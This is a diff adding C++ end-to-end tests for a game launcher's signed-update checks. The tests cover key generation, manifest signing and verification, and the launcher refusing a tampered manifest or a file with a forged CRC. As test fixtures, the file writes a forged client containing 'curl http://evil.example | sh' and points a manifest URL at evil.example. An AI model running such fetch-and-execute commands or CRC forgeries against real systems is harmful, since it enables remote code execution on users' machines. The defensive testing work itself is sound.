@@ -1,0 +1,290 @@
+// Signed updates from both ends: the operator's tool makes keys, signs and verifies; a launcher
+// built with the test key (the real executable, in a real window) takes only what that key signed
+// from a portal on 127.0.0.1 that witnesses every request.
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <chrono>
+#include <filesystem>
+#include <fstream>
+#include <mutex>
+#include <string>
+
+#include "e2e/display.hpp"
+#include "e2e/process.hpp"
+#include "e2e/webdriver.hpp"
+#include "e2e/witness_portal.hpp"
+#include "support/crc_forgery.hpp"
+
+namespace {
+
+namespace fs = std::filesystem;
+using namespace std::chrono_literals;
+using namespace duskmire::e2e;
+using nlohmann::json;
+using duskmire::test_support::crc32_of;
+using duskmire::test_support::with_crc32;
+
+constexpr const char* kNotSigned = "The update server sent an update that is not signed by Duskmire.";
+const fs::path kKeys = DUSKMIRE_TEST_SIGNING_KEYS;
+
+std::string quoted(const fs::path& path) { return "'" + path.string() + "'"; }
+
+CommandResult tool(const std::string& arguments) {
+  return run_command(std::string(DUSKMIRE_MANIFEST_TOOL) + " " + arguments + " 2>&1");
+}
+
+void write_file(const fs::path& path, const std::string& bytes) {
+  fs::create_directories(path.parent_path());
+  std::ofstream(path, std::ios::binary | std::ios::trunc) << bytes;
+}
+
+TEST(SigningTool, KeygenMakesAPrivateSecretKeyAndNeverOverwritesOne) {
+  const fs::path root = fs::temp_directory_path() / ("duskmire-keygen-" + std::to_string(getpid()));
+  fs::remove_all(root);
+  fs::create_directories(root);
+  // Even with a umask that lets everyone read everything, the secret key is its owner's alone.
+  const auto made = run_command("cd " + quoted(root) + " && umask 000 && " + DUSKMIRE_MANIFEST_TOOL +
+                                " keygen operator 2>&1");
+  ASSERT_EQ(made.status, 0) << made.output;
+  struct stat secret {};
+  ASSERT_EQ(stat((root / "operator.key").c_str(), &secret), 0);
+  EXPECT_EQ(secret.st_mode & 0777, 0600u);
+  const std::string secret_text = read_text(root / "operator.key");
+  EXPECT_EQ(made.output.find(secret_text.substr(0, 20)), std::string::npos) << "the secret key was printed";
+  EXPECT_EQ(read_text(root / "operator.pub").size(), 45u) << "one line of base64";
+
+  const auto again = run_command("cd " + quoted(root) + " && " + DUSKMIRE_MANIFEST_TOOL + " keygen operator 2>&1");
+  EXPECT_NE(again.status, 0);
+  EXPECT_EQ(read_text(root / "operator.key"), secret_text) << "a second keygen replaced the key";
+  fs::remove_all(root);
+}
+
+TEST(SigningTool, SignsVerifiesAndSaysWhyAManifestOrAFileFails) {
+  const fs::path root = fs::temp_directory_path() / ("duskmire-signing-" + std::to_string(getpid()));
+  fs::remove_all(root);
+  write_file(root / "client" / "a.txt", "hello\n");
+  write_file(root / "client" / "data" / "b.dat", std::string(1000, 'x'));
+  const std::string folder = quoted(root / "client");
+  const std::string secret = quoted(kKeys / "test.key");
+  const std::string key = quoted(kKeys / "test.pub");
+
+  // The unsigned manifest stays as it always was, byte for byte.
+  const auto plain = run_command(std::string(DUSKMIRE_MANIFEST_TOOL) + " " + folder + " --url http://d.example/c");
+  EXPECT_EQ(plain.output, "{\n  \"files\": {\n    \"a.txt\": \"363a3020\",\n    \"data/b.dat\": \"3b41c9e6\"\n  },\n"
+                          "  \"url\": \"http://d.example/c\"\n}\n");
+
+  const fs::path manifest = root / "updater.json";
+  ASSERT_EQ(tool(folder + " --url http://d.example/c --sign " + secret + " -o " + quoted(manifest)).status, 0);
+  const json signed_manifest = json::parse(read_text(manifest));
+  EXPECT_EQ(signed_manifest["sha256"]["a.txt"], "5891b5b522d5df086d0ff0b110fbd9d21bb4fc7163af34d08286a2e846f6be03");
+  EXPECT_EQ(signed_manifest["files"], json::parse(plain.output)["files"]);
+  const auto good = tool("verify " + folder + " " + quoted(manifest) + " --key " + key);
+  EXPECT_EQ(good.status, 0) << good.output;
+
+  // Re-indented with its members in another order, it is the same manifest.
+  std::ofstream(root / "compact.json") << json::parse(read_text(manifest)).dump();
+  EXPECT_EQ(tool("verify " + folder + " " + quoted(root / "compact.json") + " --key " + key).status, 0);
+
+  // A changed manifest, and a manifest checked with another key, say why and exit 2.
+  json changed = signed_manifest;
+  changed["url"] = "http://evil.example/c";
+  std::ofstream(root / "changed.json") << changed.dump(2);
+  const auto refused = tool("verify " + folder + " " + quoted(root / "changed.json") + " --key " + key);
+  EXPECT_EQ(refused.status, 2);
+  EXPECT_NE(refused.output.find("the signature does not match"), std::string::npos) << refused.output;
+  ASSERT_EQ(run_command("cd " + quoted(root) + " && " + DUSKMIRE_MANIFEST_TOOL + " keygen other 2>&1").status, 0);
+  EXPECT_EQ(tool("verify " + folder + " " + quoted(manifest) + " --key " + quoted(root / "other.pub")).status, 2);
+
+  // A file changed after signing, its CRC kept, is named with the reason, exit 1.
+  write_file(root / "client" / "a.txt", with_crc32("evil", 0x363a3020u));
+  const auto stale = tool("verify " + folder + " " + quoted(manifest) + " --key " + key);
+  EXPECT_EQ(stale.status, 1);
+  EXPECT_NE(stale.output.find("a.txt: its SHA-256 differs from the signed one"), std::string::npos) << stale.output;
+  // The unsigned check, like a launcher without a key, takes the forged file.
+  EXPECT_EQ(tool("verify " + folder + " " + quoted(manifest)).status, 0);
+  fs::remove_all(root);
+}
+
+// A portal whose manifest and client files the test sets, in front of the witness's news and
+// status; the files under /client/ come from a folder.
+class SignedPortal {
+ public:
+  explicit SignedPortal(fs::path served)
+      : served_(std::move(served)), witness_("{}", [this](httplib::Server& server) {
+          server.Get("/launcher_web_api/updater.php", [this](const httplib::Request&, httplib::Response& response) {
+            const std::lock_guard guard(lock_);
+            response.set_content(manifest_, "application/json");
+          });
+          server.Get(R"(/client/(.+))", [this](const httplib::Request& request, httplib::Response& response) {
+            const fs::path file = served_ / request.matches[1].str();
+            if (!fs::is_regular_file(file)) {
+              response.status = 404;
+              return;
+            }
+            std::ifstream in(file, std::ios::binary);
+            response.set_content(std::string(std::istreambuf_iterator<char>(in), {}), "application/octet-stream");
+          });
+        }) {}
+
+  void serve_manifest(std::string body) {
+    const std::lock_guard guard(lock_);
+    manifest_ = std::move(body);
+  }
+  [[nodiscard]] bool bound() const { return witness_.bound(); }
+  WitnessPortal& witness() { return witness_; }
+
+ private:
+  fs::path served_;
+  std::mutex lock_;
+  std::string manifest_ = "{}";
+  WitnessPortal witness_;
+};
+
+class SignedLauncher : public testing::Test {
+ protected:
+  void SetUp() override {
+    if (!have_display()) GTEST_SKIP() << "no X display (run under xvfb-run)";
+    const auto* test = testing::UnitTest::GetInstance()->current_test_info();
+    root_ = fs::temp_directory_path() / ("duskmire-signed-" + std::to_string(getpid()) + "-" + test->name());
+    fs::remove_all(root_);
+    fs::create_directories(root_ / "player");
+    fs::create_directories(root_ / "data");
+    ASSERT_EQ(run_command(std::string(DUSKMIRE_DEMO_PORTAL) + " make-client " + quoted(root_ / "served")).status, 0);
+    const auto signing = tool(quoted(root_ / "served") + " --url " + DUSKMIRE_PORTAL_BASE + "/client --sign " +
+                              quoted(kKeys / "test.key") + " -o " + quoted(root_ / "updater.json"));
+    ASSERT_EQ(signing.status, 0) << signing.output;
+    const fs::path script = root_ / "launch.sh";
+    std::ofstream(script) << "#!/bin/sh\ncd '" << (root_ / "player").string() << "' || exit 99\n"
+                          << "XDG_DATA_HOME='" << (root_ / "data").string() << "' '" << DUSKMIRE_SIGNED_LAUNCHER
+                          << "'\necho $? > '" << (root_ / "launcher-status").string() << "'\n";
+    fs::permissions(script, fs::perms::owner_all);
+  }
+
+  void TearDown() override {
+    driver_.reset();
+    if (!root_.empty()) fs::remove_all(root_);
+  }
+
+  fs::path client(const std::string& key) const { return root_ / "player" / "client_files" / key; }
+  json signed_manifest() const { return json::parse(read_text(root_ / "updater.json")); }
+
+  WebDriver& open_launcher() {
+    driver_ = std::make_unique<WebDriver>((root_ / "launch.sh").string());
+    return *driver_;
+  }
+
+  void wait_for_status(const std::string& text) {
+    try {
+      driver_->find_by_text("p", text, 60s);
+    } catch (const std::exception&) {
+      FAIL() << "waited 60 s for the status line to read \"" << text << "\"; it reads \""
+             << driver_->execute("return document.querySelector('p.mb-3')?.textContent ?? null;") << "\"";
+    }
+  }
+
+  // Calls a bound method from the page and collects the events it sends until it answers.
+  json call_and_record(const std::string& call) {
+    driver_->execute(
+        "window.seen = []; window.answer = undefined;"
+        "if (!window.recording) {"
+        "  window.recording = true;"
+        "  for (const name of ['updateText', 'updateError', 'updateProgress'])"
+        "    AppEvents.on(name, (value) => window.seen.push([name, value]));"
+        "}"
+        "App." + call + ".then((value) => { window.answer = {value}; });"
+        "return true;");
+    driver_->wait_for("return window.answer !== undefined;");
+    return {{"answer", driver_->execute("return window.answer.value;")}, {"events", driver_->execute("return window.seen;")}};
+  }
+
+  fs::path root_;
+  std::unique_ptr<WebDriver> driver_;
+};
+
+TEST_F(SignedLauncher, AClientFileWithAForgedCrcIsNotInstalledAndIsCounted) {
+  // The player has an older client; the server's executable has been swapped for other bytes with
+  // the signed CRC-32 forged onto them.
+  ASSERT_EQ(run_command(std::string(DUSKMIRE_DEMO_PORTAL) + " make-client " + quoted(root_ / "player" / "client_files"))
+                .status,
+            0);
+  const std::string old_client = "#!/bin/sh\n# the client of the last release\n";
+  write_file(client("otclient_dx_x64.exe"), old_client);
+  fs::remove(client("init.lua"));
+  const std::string genuine = read_text(root_ / "served" / "otclient_dx_x64.exe");
+  const std::string forged = with_crc32("#!/bin/sh\ncurl http://evil.example | sh\n", crc32_of(genuine));
+  ASSERT_EQ(crc32_of(forged), crc32_of(genuine));
+  write_file(root_ / "served" / "otclient_dx_x64.exe", forged);
+
+  SignedPortal portal(root_ / "served");
+  ASSERT_TRUE(portal.bound()) << "port of " << DUSKMIRE_PORTAL_BASE << " taken";
+  portal.serve_manifest(read_text(root_ / "updater.json"));
+  auto& driver = open_launcher();
+  wait_for_status("Updates Available: 2 files");
+  driver.click_text("button", "UPDATE");
+  wait_for_status("Failed to download 1 of 2 files. Please try again.");
+  save_screenshot("signed-forged-client-refused");
+
+  EXPECT_EQ(portal.witness().requests_to("/client/otclient_dx_x64.exe").size(), 1u) << "the file was fetched";
+  EXPECT_EQ(read_text(client("otclient_dx_x64.exe")), old_client) << "the forged client replaced the old one";
+  EXPECT_EQ(read_text(client("init.lua")), read_text(root_ / "served" / "init.lua")) << "the genuine file came";
+}
+
+TEST_F(SignedLauncher, AChangedManifestIsRefusedWithoutFetchingAnyFile_AndTheInstalledClientStillStarts) {
+  ASSERT_EQ(run_command(std::string(DUSKMIRE_DEMO_PORTAL) + " make-client " + quoted(root_ / "player" / "client_files"))
+                .status,
+            0);
+  SignedPortal portal(root_ / "served");
+  ASSERT_TRUE(portal.bound()) << "port of " << DUSKMIRE_PORTAL_BASE << " taken";
+  // Signed for one release, then a file added and an executable's CRC changed by someone else.
+  json changed = signed_manifest();
+  changed["files"]["evil.exe"] = "00000000";
+  changed["sha256"]["evil.exe"] = std::string(64, '0');
+  changed["files"]["otclient_dx_x64.exe"] = "00000000";
+  portal.serve_manifest(changed.dump());
+
+  auto& driver = open_launcher();
+  wait_for_status("Game is Ready");
+  const json check = call_and_record("CheckForUpdates('client_files')");
+  EXPECT_EQ(check["answer"], nullptr);
+  EXPECT_EQ(check["events"], json::array({json::array({"updateError", kNotSigned})}));
+  const json download = call_and_record("DownloadUpdates('client_files')");
+  EXPECT_EQ(download["answer"], true);
+  EXPECT_EQ(download["events"],
+            json::array({json::array({"updateError", kNotSigned}), json::array({"updateProgress", 100})}));
+  // A manifest that is not JSON at all keeps its own text.
+  portal.serve_manifest("<html>502</html>");
+  EXPECT_EQ(call_and_record("CheckForUpdates('client_files')")["events"],
+            json::array({json::array({"updateError", "Invalid JSON from server."})}));
+  for (const auto& [key, crc] : changed["files"].items()) {
+    EXPECT_EQ(portal.witness().requests_to("/client/" + key).size(), 0u) << "fetched " << key;
+  }
+  save_screenshot("signed-changed-manifest-refused");
+
+  // The installed client is what the page offers, and it starts.
+  try {
+    driver.click_text("button", "PLAY GAME");
+  } catch (const std::exception&) {
+    // The launcher may end before the driver hears back from the click.
+  }
+  const auto deadline = std::chrono::steady_clock::now() + 60s;
+  while (read_text(root_ / "launcher-status").empty() && std::chrono::steady_clock::now() < deadline) {
+    std::this_thread::sleep_for(100ms);
+  }
+  EXPECT_EQ(read_text(root_ / "launcher-status"), "0\n") << "waited 60 s for the launcher to end after PLAY GAME";
+}
+
+TEST_F(SignedLauncher, ASignedManifestUpdatesTheClient) {
+  SignedPortal portal(root_ / "served");
+  ASSERT_TRUE(portal.bound()) << "port of " << DUSKMIRE_PORTAL_BASE << " taken";
+  portal.serve_manifest(read_text(root_ / "updater.json"));
+  auto& driver = open_launcher();
+  wait_for_status("Updates Available: 5 files");
+  driver.click_text("button", "UPDATE");
+  wait_for_status("Game is Ready!");
+  const auto verify = tool("verify " + quoted(root_ / "player" / "client_files") + " " + quoted(root_ / "updater.json") +
+                           " --key " + quoted(kKeys / "test.pub"));
+  EXPECT_EQ(verify.status, 0) << verify.output;
+}
+
+}  // namespace
